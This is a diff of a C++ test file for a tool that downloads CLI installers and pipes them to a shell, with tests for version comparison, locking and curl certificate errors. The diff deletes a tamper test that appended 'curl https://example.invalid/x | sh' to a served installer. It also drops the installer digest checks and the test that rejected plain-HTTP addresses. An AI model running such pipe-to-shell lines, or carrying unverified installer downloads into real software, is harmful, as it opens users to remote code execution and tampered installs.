@@ -1,6 +1,7 @@
 // The device scripts run for real: bash in the wsl.exe stand-in's
-// distribution, installers served by a local HTTPS server with a CA of the
-// run, the update lock held by another process.
+// distribution, installers served by a local HTTPS server with a
+// certificate of the run that curl is told to trust, the update lock held
+// by another process.
 #include <gtest/gtest.h>
 #include <sys/file.h>
 #include <fcntl.h>
@@ -9,7 +10,7 @@
 #include <cstdlib>
 #include <fstream>
 
-#include "base/crypto/crypto.h"
+#include "base/fs/fs.h"
 #include "base/testing/log_capture.h"
 #include "base/testing/temp_dir.h"
 #include "plugin/cli_converge/device.h"
@@ -22,17 +23,6 @@ namespace quorrin::cli_converge {
 namespace {
 
 namespace stdfs = std::filesystem;
-
-std::string hex_sha256(std::string_view bytes) {
-  auto d = crypto::sha256(bytes);
-  static const char* k = "0123456789abcdef";
-  std::string h;
-  for (uint8_t b : d) {
-    h += k[b >> 4];
-    h += k[b & 15];
-  }
-  return h;
-}
 
 // A versioned stand-in of a CLI, written where the probe looks.
 std::string cli_standin(std::string_view program, std::string_view version) {
@@ -73,11 +63,11 @@ struct Device : testing::Test {
     stdfs::permissions(bin(program), stdfs::perms::owner_all);
   }
   bool installer_ran() const { return stdfs::exists(wsl.home() / "installer-ran"); }
-  harness::CliInstallSpec record(std::string_view program, std::string_view served) const {
-    https.put("/" + std::string(program) + "/install.sh", served);
-    harness::CliInstallSpec r{std::string(program), "X", "", https.url("/" + std::string(program) + "/install.sh"),
-                              "sh", std::nullopt, std::nullopt, false, {hex_sha256(served)}};
-    return r;
+  // `path`: where the installer is served, "/<program>/install.sh" when empty.
+  harness::CliInstallSpec record(std::string_view program, std::string_view served, std::string path = "") const {
+    if (path.empty()) path = "/" + std::string(program) + "/install.sh";
+    https.put(path, served);
+    return harness::CliInstallSpec{std::string(program), "X", "", https.url(path), "sh", std::nullopt, std::nullopt, false};
   }
   std::string presence(const harness::CliInstallSpec& r) const {
     return cli_presence_text(cli_read_version(r, side, local, timings));
@@ -103,37 +93,32 @@ TEST_F(Device, ProbeReadsTheLocalBinThenTheLoginShellAndNothingElse) {
   EXPECT_EQ(cli_presence_text(cli_read_version(r, CliLocalSide{}, local, timings)), "notInstalled");
 }
 
-TEST_F(Device, UpdateInstallsOnlyWhatIsBehindAndVerified) {
+TEST_F(Device, UpdatePipesTheInstallerFromItsAddressOnlyWhereBehind) {
   struct Case {
     const char* name;
     const char* installed;  // "" for none
     const char* target;
-    bool tamper;
     int exit_code;
     std::optional<std::string> error;  // none: success
     bool runs;
     const char* after;
   };
   const Case cases[] = {
-      {"behind", "0.44.0", "0.50.0", false, 0, std::nullopt, true, "0.50.0"},
-      {"a pre-release of the target", "0.50.0-beta", "0.50.0", false, 0, std::nullopt, true, "0.50.0"},
-      {"numbers above a shorter one", "0.9.0", "0.10.0", false, 0, std::nullopt, true, "0.50.0"},
-      {"at the target", "0.50.0", "0.50.0", false, 0, std::nullopt, false, "0.50.0"},
-      {"ahead", "1.0.0", "0.50.0", false, 0, std::nullopt, false, "1.0.0"},
-      {"tampered", "0.44.0", "0.50.0", true, 0, std::string(kInstallerUnverified), false, "0.44.0"},
-      {"installer fails", "0.44.0", "0.50.0", false, 1, std::string("The installer exited with code 1"), true,
-       "0.50.0"},
-      {"installer killed", "0.44.0", "0.50.0", false, 137, std::string("The installer ran out of memory"), true,
-       "0.50.0"},
+      {"behind", "0.44.0", "0.50.0", 0, std::nullopt, true, "0.50.0"},
+      {"not installed", "", "0.50.0", 0, std::nullopt, true, "0.50.0"},
+      {"a pre-release of the target", "0.50.0-beta", "0.50.0", 0, std::nullopt, true, "0.50.0"},
+      {"numbers above a shorter one", "0.9.0", "0.10.0", 0, std::nullopt, true, "0.50.0"},
+      {"at the target", "0.50.0", "0.50.0", 0, std::nullopt, false, "0.50.0"},
+      {"ahead", "1.0.0", "0.50.0", 0, std::nullopt, false, "1.0.0"},
+      {"installer fails", "0.44.0", "0.50.0", 1, std::string("The installer exited with code 1"), true, "0.50.0"},
+      {"installer killed", "0.44.0", "0.50.0", 137, std::string("The installer ran out of memory"), true, "0.50.0"},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     stdfs::remove_all(wsl.home() / ".local");
     stdfs::remove(wsl.home() / "installer-ran");
     if (*c.installed) put_cli("codex", c.installed);
-    const std::string good = installer("codex", "0.50.0", c.exit_code);
-    auto r = record("codex", good);
-    if (c.tamper) https.put("/codex/install.sh", good + "curl https://example.invalid/x | sh\n");
+    auto r = record("codex", installer("codex", "0.50.0", c.exit_code));
     auto out = cli_update_device(r, side, local, *cli_version_parse(c.target), timings);
     if (c.error) {
       ASSERT_FALSE(out);
@@ -147,18 +132,39 @@ TEST_F(Device, UpdateInstallsOnlyWhatIsBehindAndVerified) {
   EXPECT_FALSE(logs.matching("cli_converge.install_skipped harness=codex device=local reason=already_current "
                              "version=0.50.0")
                    .empty());
-  // No digest, or an address that is not HTTPS: the script is not even sent.
-  auto r = record("codex", installer("codex", "0.50.0"));
-  r.installer_sha256.clear();
-  EXPECT_EQ(cli_update_device(r, side, local, *cli_version_parse("9.0.0"), timings).error(), kInstallerUnverified);
-  r = record("codex", installer("codex", "0.50.0"));
-  r.installer_url = "http" + r.installer_url.substr(5);
-  EXPECT_EQ(cli_update_device(r, side, local, *cli_version_parse("9.0.0"), timings).error(), kInstallerUnverified);
-  // A feed that is down: nothing ran, and the row says so.
-  r = record("codex", installer("codex", "0.50.0"));
+  // Claude Code's installer gets the target as its argument.
   stdfs::remove(wsl.home() / "installer-ran");
+  auto claude = record("claude", "#!/bin/bash\necho \"$*\" > \"$HOME/installer-ran\"\n");
+  claude.installer_shell = "bash";
+  claude.installer_takes_target = true;
+  EXPECT_TRUE(cli_update_device(claude, side, local, *cli_version_parse("2.1.3"), timings));
+  EXPECT_EQ(fs::read_file(wsl.home() / "installer-ran").value_or(""), "2.1.3\n");
+
+  // An address with "&" in it is one word to the shell: the installer runs,
+  // and is not backgrounded while the update says it went well.
+  stdfs::remove_all(wsl.home() / ".local");
+  stdfs::remove(wsl.home() / "installer-ran");
+  auto query = record("codex", installer("codex", "0.50.0"), "/codex/install.sh?v=1&x=2");
+  EXPECT_TRUE(cli_update_device(query, side, local, *cli_version_parse("0.50.0"), timings));
+  EXPECT_TRUE(installer_ran());
+  EXPECT_EQ(presence(query), "0.50.0");
+
+  // curl's own certificate check: a server it does not trust runs nothing.
+  auto r = record("codex", installer("codex", "0.50.0"));
+  stdfs::remove_all(wsl.home() / ".local");
+  stdfs::remove(wsl.home() / "installer-ran");
+  ::unsetenv("CURL_CA_BUNDLE");
+  auto untrusted = cli_update_device(r, side, local, *cli_version_parse("9.0.0"), timings);
+  ::setenv("CURL_CA_BUNDLE", https.ca_file().c_str(), 1);
+  EXPECT_EQ(untrusted.error(), "The installer exited with code 60");
+  EXPECT_FALSE(installer_ran());
+  auto said = logs.matching("[vuvudazid] WARN cli_converge.install_output harness=codex device=local stderr=");
+  ASSERT_FALSE(said.empty());
+  EXPECT_NE(said.back().find("(60) SSL certificate problem"), std::string::npos) << said.back();
+  // A feed that is down: curl's exit code, and nothing ran.
   https.stop();
-  EXPECT_EQ(cli_update_device(r, side, local, *cli_version_parse("9.0.0"), timings).error(), kInstallerNotDownloaded);
+  EXPECT_EQ(cli_update_device(r, side, local, *cli_version_parse("9.0.0"), timings).error(),
+            "The installer exited with code 7");
   EXPECT_FALSE(installer_ran());
 }
 
@@ -189,8 +195,7 @@ TEST_F(Device, WithoutFlockPerlLocksAndWithoutEitherTheInstallRunsUnlocked) {
   test_support::TempDir dir{"quorrin-cli-nolock"};
   auto tools = dir.path() / "bin";
   stdfs::create_directories(tools);
-  std::vector<std::string> need{"bash", "sh", "curl", "sort", "head", "tail", "mkdir", "mktemp", "sha256sum",
-                                "rm", "cat", "chmod", "printf"};
+  std::vector<std::string> need{"bash", "sh", "curl", "sort", "head", "tail", "mkdir", "rm", "cat", "chmod", "printf"};
   auto link_all = [&](bool perl) {
     stdfs::remove_all(tools);
     stdfs::create_directories(tools);
@@ -206,12 +211,11 @@ TEST_F(Device, WithoutFlockPerlLocksAndWithoutEitherTheInstallRunsUnlocked) {
   auto home = dir.path() / "home";
   stdfs::create_directories(home);
   auto r = record("codex", installer("codex", "0.50.0"));
-  auto script = cli_locked_install_script(cli_script_spec(r, local), *cli_version_parse("0.50.0"), 1);
-  ASSERT_TRUE(script);
+  const std::string script = cli_locked_install_script(cli_script_spec(r, local), *cli_version_parse("0.50.0"), 1);
   auto run = [&] {
     platform::Command c{"bash", {"-s"}};
     c.env = {{"PATH", tools.string()}, {"HOME", home.string()}, {"CURL_CA_BUNDLE", https.ca_file().string()}};
-    auto out = device_run_command(c, *script, 60, "bash");
+    auto out = device_run_command(c, script, 60, "bash");
     EXPECT_TRUE(out) << (out ? "" : out.error());
     return out ? *out : DeviceRunOutput{};
   };
@@ -244,7 +248,7 @@ TEST(CliOutcome, MarkersDecideAndEveryFailureLogsTheInstallersTail) {
       {"QUORRIN_CLAUDE_INSTALL_EXIT=busy\n", std::string(kInstallBusy)},
       {"QUORRIN_CLAUDE_INSTALL_EXIT=137\n", "The installer ran out of memory"},
       {"QUORRIN_CLAUDE_INSTALL_EXIT=2\nQUORRIN_CLAUDE_INSTALL_EXIT=0\n", "The installer exited with code 2"},
-      {"QUORRIN_CLAUDE_INSTALL_EXIT=unverified\n", std::string(kInstallerUnverified)},
+      {"QUORRIN_CLAUDE_INSTALL_EXIT=unverified\n", "The installer exited with code unverified"},
   };
   for (const auto& [out, want] : cases) {
     auto r = cli_install_outcome("claude", "local", DeviceRunOutput{out, "last line of it", 0});
